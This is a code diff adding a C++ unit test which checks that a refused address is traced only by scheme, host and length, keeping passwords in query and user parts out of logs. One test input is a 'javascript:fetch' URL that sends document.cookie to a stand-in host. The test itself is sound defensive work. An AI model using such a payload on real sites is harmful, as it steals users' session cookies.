@@ -102,3 +102,29 @@ TEST(AddressPolicyTest, APlaceIsAWebPageOrAPathWithoutAScheme)
 }
 
 } // namespace
+
+// A refused address is traced by its scheme, host and length: its query and user part may hold a
+// password.
+TEST(AddressPolicyTest, TheTraceOfARefusedAddressKeepsNoQueryNorUser)
+{
+    struct Case
+    {
+        const char* place;
+        const char* line;
+    };
+    const Case cases[] = {
+        {"zxs://x/?nickname=Jo&pswd=secret", "Place refused: scheme \"zxs\", host \"x\", 32 bytes"},
+        {"ftp://jo:secret@files.example/a?pswd=1", "Place refused: scheme \"ftp\", host \"files.example\", 38 bytes"},
+        {"javascript:fetch('//x/?'+document.cookie)", "Place refused: scheme \"javascript\", host \"\", 41 bytes"},
+        {"zxs://a\x01\"b/", "Place refused: scheme \"zxs\", host \"a??b\", 11 bytes"},
+    };
+    std::vector<std::string> traces;
+    win::trace::SetCallback([&](std::string_view line) { traces.emplace_back(line); });
+    for (const Case& c : cases) {
+        traces.clear();
+        std::string place = c.place;
+        ClearUnlessAllowedPlace(place);
+        EXPECT_EQ(traces, std::vector<std::string>{c.line});
+    }
+    win::trace::ResetToEnvironment();
+}
